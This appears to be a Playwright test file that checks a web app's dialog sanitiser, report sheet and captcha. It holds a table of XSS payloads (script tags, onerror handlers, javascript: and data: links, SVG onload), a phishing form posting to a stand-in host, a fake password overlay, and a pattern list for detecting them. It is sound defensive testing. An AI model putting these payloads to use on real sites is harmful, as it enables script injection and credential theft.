/*
 * Feeds markup and user input to three popups, the content dialog, the report sheet and the maths
 * captcha, and checks what comes out in the live page. For the dialog, openDialog plants an
 * observer, passes the content in the query string and returns the content box; the observer fills
 * window.__hostile, which hostileSeen reads back, while ran reads the mark a payload leaves if it
 * runs. A table of hostile markup becomes one test per row, and further tests cover wanted
 * formatting, containment and the buttons. The report and captcha tests share one harness page and
 * end by checking that it scrolls again.
 */
import type { Page } from '@playwright/test'
import { test, expect } from '../fixtures'
import { harnessURL } from '../../playwright.config'
import { buildUrl } from '../../src/platform/url'
import { DEMO_CREATOR, openFrame, shot, signInDemo, top } from '../frame'

// The global dialog shows server HTML through the one sanitising component: hostile parts
// neither run nor reach the page. The CSP would stop most of them from running anyway, so
// the test watches the live document itself: no hostile element or attribute may be put
// into it, not even for a moment.
const DIALOG = '/pages/me/Harvest'

/**
 * Returns the content box once it is visible, with extra adding further query fields such as the
 * buttons to show. The init script has to be registered before openFrame, so that the observer is
 * already running when the app inserts its first element.
 */
async function openDialog(page: Page, content: string, extra: Record<string, string> = {}) {
  await page.addInitScript(() => {
    const w = window as unknown as { __hostile: string[] }
    w.__hostile = []
    const HOSTILE_TAGS = /^(script|iframe|frame|object|embed|form|input|svg|math|style|link|meta|base|map|area)$/i
    const check = (el: Element) => {
      // Only the dialog's content is judged; the app may have inputs, icons and styles of its own
      // elsewhere.
      if (!el.closest('.model__content')) return
      if (HOSTILE_TAGS.test(el.localName)) w.__hostile.push(`<${el.localName}>`)
      for (const { name, value } of [...el.attributes]) {
        // A data: value is accepted in one place, the src of an img, and only as data:image/. The
        // href of a link holding data:text/html is therefore recorded, while an inline picture is
        // not.
        const picture = el.localName === 'img' && name === 'src' && /^data:image\//i.test(value)
        // Browsers strip leading white space from a URL, so both scheme patterns allow for it: "
        // javascript:" would run just like "javascript:".
        if (/^on/i.test(name) || /^\s*(javascript|vbscript):/i.test(value) || (/^\s*data:/i.test(value) && !picture))
          w.__hostile.push(`${name}=${value}`)
      }
    }
    // A record names just the root of an inserted subtree, so the root is checked together with
    // its descendants. Text nodes carry no attributes and are skipped.
    new MutationObserver((records) => {
      for (const r of records)
        for (const node of r.addedNodes)
          if (node instanceof Element) [node, ...node.querySelectorAll('*')].forEach(check)
    }).observe(document, { childList: true, subtree: true })
  })
  await openFrame(page, buildUrl(DIALOG, { content, ...extra }))
  const body = page.locator(`${top} .model__content`)
  await expect(body).toBeVisible()
  return body
}

/**
 * An unset mark becomes null, so toBeNull says that no payload wrote to it. The values differ,
 * such as 'img', 1 or 5, and a failure thus tells which payload ran.
 */
const ran = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned ?? null)
const hostileSeen = (page: Page) => page.evaluate(() => (window as unknown as { __hostile: string[] }).__hostile)

test.describe('dialog content', () => {
  test.use({ baseURL: harnessURL })

  // Served from the harness's own origin, so loading it doesn't count as an outside request in the
  // tests below.
  const art = `${harnessURL}/fake-media/art/1.svg`
  // [name, markup, what a reader would tap]
  const hostile: [string, string, string?][] = [
    ['a script tag', '<script>window.__pwned = "script"</script>'],
    ['an onerror picture', '<img src="/no-such-picture.png" onerror="window.__pwned = \'img\'">'],
    ['a javascript: link', '<a href="javascript:window.__pwned = \'link\'">点击领取</a>'],
    ['an iframe', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe><iframe src="javascript:parent.__pwned = 2"></iframe>'],
    ['an SVG with a script', '<svg xmlns="http://www.w3.org/2000/svg"><script>window.__pwned = "svg"</script><circle r="9"/></svg><svg onload="window.__pwned = 5"></svg>'],
    ['a form', '<form action="https://phish.example/steal"><input name="pw" placeholder="支付密码"><button>提交</button></form>'],
    ['a data: link and an object', '<a href="data:text/html,<script>alert(1)</script>">查看</a><object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
    ['a style that loads', '<style>@import url("https://phish.example/x.css")</style><p style="color:red">红字</p>'],
    [
      'an image map',
      `<img src="${art}" usemap="#m" width="120" height="120"><map name="m">` +
        '<area shape="rect" coords="0,0,60,120" href="https://phish.example/out">' +
        '<area shape="default" href="javascript:window.__pwned = \'area\'"></map>',
      'img',
    ],
  ]

  // Rows without a third item fall back to 'a', the links. The image map names 'img', because its
  // areas are followed by tapping the picture.
  for (const [name, markup, tap = 'a'] of hostile) {
    test(`${name} neither runs nor survives`, async ({ page }) => {
      // Gathers two kinds of escape in one list, requests to other origins and browser dialogs, so
      // a single comparison with [] covers both.
      const outside: string[] = []
      page.on('request', (req) => {
        if (!req.url().startsWith(harnessURL) && !req.url().startsWith('data:')) outside.push(req.url())
      })
      // With a listener attached, Playwright no longer dismisses dialogs by itself, and an open
      // alert would block the page, so it is dismissed here and then noted.
      page.on('dialog', (d) => void d.dismiss().then(() => outside.push(`dialog ${d.message()}`)))
      const body = await openDialog(page, `<p>公告：${markup}<b>内容照常显示</b></p>`)
      await expect(body.locator('b')).toHaveText('内容照常显示')
      // all() takes the matches present at that moment without waiting, so the check on the bold
      // text has to come first. When sanitising has left no match, the loop does nothing.
      for (const target of await body.locator(tap).all()) await target.click()
      // Gives a request set off by the taps time to appear before the list is compared.
      await page.waitForLoadState('networkidle')
      const html = await body.innerHTML()
      // This looks at the markup as it stands at the end; hostileSeen covers anything that was
      // there only on the way.
      expect(html).not.toMatch(/<(script|iframe|svg|form|input|button|object|embed|style|map|area)\b|\son\w+=|\susemap=|javascript:|data:text/i)
      expect(await ran(page)).toBeNull()
      expect(await hostileSeen(page)).toEqual([])
      expect(outside).toEqual([])
      // An unchanged route shows that no tap moved the app to another page.
      await expect(page.locator(top)).toHaveAttribute('data-route', DIALOG)
    })
  }

  test('formatting and pictures stay; links keep http(s), get rel and open outside the app', async ({ page, context }) => {
    // Routed on the context because the link opens a popup, which is a separate page that a route
    // on this page wouldn't cover. The stub answers without the network.
    await context.route('https://www.quorlen.cn/**', (route) => route.fulfill({ body: 'outside' }))
    const picture = `${harnessURL}/fake-media/art/3.svg`
    const body = await openDialog(
      page,
      `<h3>解锁内容</h3><p>兑换码：<b>QX-2931</b> <i>限时</i> <u>一次有效</u><br>请于<span style="color:#5D5FEF">七日内</span>使用</p>` +
        `<ul><li>第一条</li><li>第二条</li></ul><img src="${picture}" alt="作品"><a href="https://www.quorlen.cn/help">使用说明</a>`,
      { cancel: '1', copy: '1' },
    )
    for (const tag of ['h3', 'b', 'i', 'u', 'br', 'span', 'ul', 'li', 'img'])
      await expect(body.locator(tag).first()).toBeAttached()
    await expect(body.locator('img')).toHaveJSProperty('complete', true)
    // complete is also true for a picture that failed to load, but its natural width then stays 0.
    expect(await body.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
    const link = body.locator('a')
    // The markup passed in has no rel, so the value must have been added on the way to the page.
    await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
    const popup = page.waitForEvent('popup')
    await link.click()
    expect((await popup).url()).toBe('https://www.quorlen.cn/help')
    await expect(page.locator(top)).toHaveAttribute('data-route', DIALOG)
    await shot(page, 'frame-dialog')
  })

  test('a fixed-position style stays inside the content box and covers nothing else', async ({ page }) => {
    const body = await openDialog(
      page,
      '<p>公告正文</p><div class="fake-ui" style="position:fixed;inset:0;z-index:99999;background:#fff;color:#1a1a1a">' +
        '<p>支付密码已过期，请重新输入</p></div>',
    )
    const fake = body.locator('.fake-ui')
    // The style is expected to survive. A fixed element normally takes the viewport as its frame,
    // and inset:0 would then fill the screen, so the bounds below hold only if an ancestor within
    // the dialog acts as its containing block.
    await expect(fake).toHaveCSS('position', 'fixed')
    const [inner, outer] = [(await fake.boundingBox())!, (await body.boundingBox())!]
    expect(inner.x).toBeGreaterThanOrEqual(outer.x - 0.5)
    expect(inner.y).toBeGreaterThanOrEqual(outer.y - 0.5)
    expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 0.5)
    expect(inner.y + inner.height).toBeLessThanOrEqual(outer.y + outer.height + 0.5)
    // This locator needs exactly one button in the dialog, which holds because neither cancel nor
    // copy was passed.
    const confirm = page.locator(`${top} .model button`)
    const box = (await confirm.boundingBox())!
    const centre = { x: box.x + box.width / 2, y: box.y + box.height / 2 }
    expect(await confirm.evaluate((el, { x, y }) => el.contains(document.elementFromPoint(x, y)), centre)).toBe(true)
    // A corner well away from the dialog: a cover stretched over the whole viewport would be hit
    // here.
    expect(await page.evaluate(() => !!document.elementFromPoint(5, 5)?.closest('.fake-ui'))).toBe(false)
  })

  test('the buttons in order; a tap tells the page, which closes the dialog', async ({ page }) => {
    await openDialog(page, '确定要取消挂单吗？', { title: '提示', cancel: '1', copy: '1' })
    // Given an array, toHaveText checks the number of buttons and their order as well as the
    // words.
    await expect(page.locator(`${top} .model button`)).toHaveText(['再想想', '确认', '复制'])
    await expect(page.locator(`${top} .model__button--cancel`)).toHaveCSS('background-color', 'rgb(224, 224, 235)')
    await expect(page.locator(`${top} .model button`).nth(1)).toHaveCSS('background-color', 'rgb(93, 95, 239)')
    await expect(page.locator(`${top} .model button`).nth(2)).toHaveCSS('background-color', 'rgb(93, 95, 239)')
    await page.locator(`${top} .model button`).nth(0).click()
    await expect(page.locator(`${top} [data-test=dialog-events]`)).toHaveText('cancel')
    await expect(page.locator(`${top} .model`)).toBeHidden()
  })
})

test.describe('report sheet and maths captcha', () => {
  test.use({ baseURL: harnessURL })
  const POPUPS = '/pages/me/HarvestAdd'

  test('a signed-in user reports an asset: the sheet locks the page, "申诉" sends once and closes it', async ({ page }) => {
    await openFrame(page, POPUPS, await signInDemo(harnessURL, DEMO_CREATOR))
    await page.locator(`${top} [data-test=report-icon]`).click()
    const sheet = page.locator(`${top} .report__sheet`)
    await expect(sheet).toBeVisible()
    await expect(page.locator(top)).toHaveCSS('overflow-y', 'hidden')
    await sheet.locator('[data-test=report-title]').fill('侵权')
    await sheet.locator('[data-test=report-question]').fill('这件作品盗用了我的原创插画。')
    await shot(page, 'frame-report')
    const sent: unknown[] = []
    page.on('request', (req) => {
      if (req.url().endsWith('/front/v1/report/add')) sent.push(req.postDataJSON())
    })
    // Two clicks in quick succession; the comparison at the end allows one entry, so the second
    // click must not send again.
    await sheet.locator('[data-test=report-send]').dblclick()
    await expect(page.locator('.van-toast')).toContainText('举报成功')
    await expect(sheet).toBeHidden()
    await expect(page.locator(top)).toHaveCSS('overflow-y', 'auto')
    // Compared after the sheet has closed, when both clicks have been handled. toEqual takes the
    // whole body, so an additional field would fail too.
    expect(sent).toEqual([{ report_type: 3, report_id: 1, question_type: 0, title: '侵权', question: '这件作品盗用了我的原创插画。' }])
  })

  test('the captcha shows the server\'s sum, hands over the answer, and closes by its overlay', async ({ page }) => {
    await openFrame(page, POPUPS)
    await page.locator(`${top} [data-test=open-captcha]`).click()
    // the new picture fades in over the old one: the last is the one shown
    const picture = page.locator(`${top} [data-test=captcha-picture] img`).last()
    await expect(picture).toHaveAttribute('src', /^data:image\/svg\+xml;base64,/)
    // Kept so that the picture after the tap can be told from this one.
    const first = await picture.getAttribute('src')
    await page.locator(`${top} [data-test=captcha-input]`).fill('12')
    await shot(page, 'frame-captcha')
    await page.locator(`${top} [data-test=captcha-picture]`).click()
    // The new picture arrives some time after the tap, so this retries until the src differs.
    await expect(picture).not.toHaveAttribute('src', first!)
    await expect(page.locator(`${top} [data-test=captcha-input]`)).toHaveValue('12')
    await page.locator(`${top} [data-test=captcha-input]`).press('Enter')
    // The text arrives as typed; the test doesn't work out the sum, so 12 need not be its answer.
    await expect(page.locator(`${top} [data-test=captcha-answers]`)).toHaveText('12')
    // Other popups may leave an overlay of their own in the page, so the last one in document
    // order is taken, near its corner and clear of the captcha.
    await page.locator(`${top} .van-overlay`).last().click({ position: { x: 20, y: 20 } })
    await expect(page.locator(`${top} .captcha`)).toBeHidden()
    await expect(page.locator(top)).toHaveCSS('overflow-y', 'auto')
  })
})
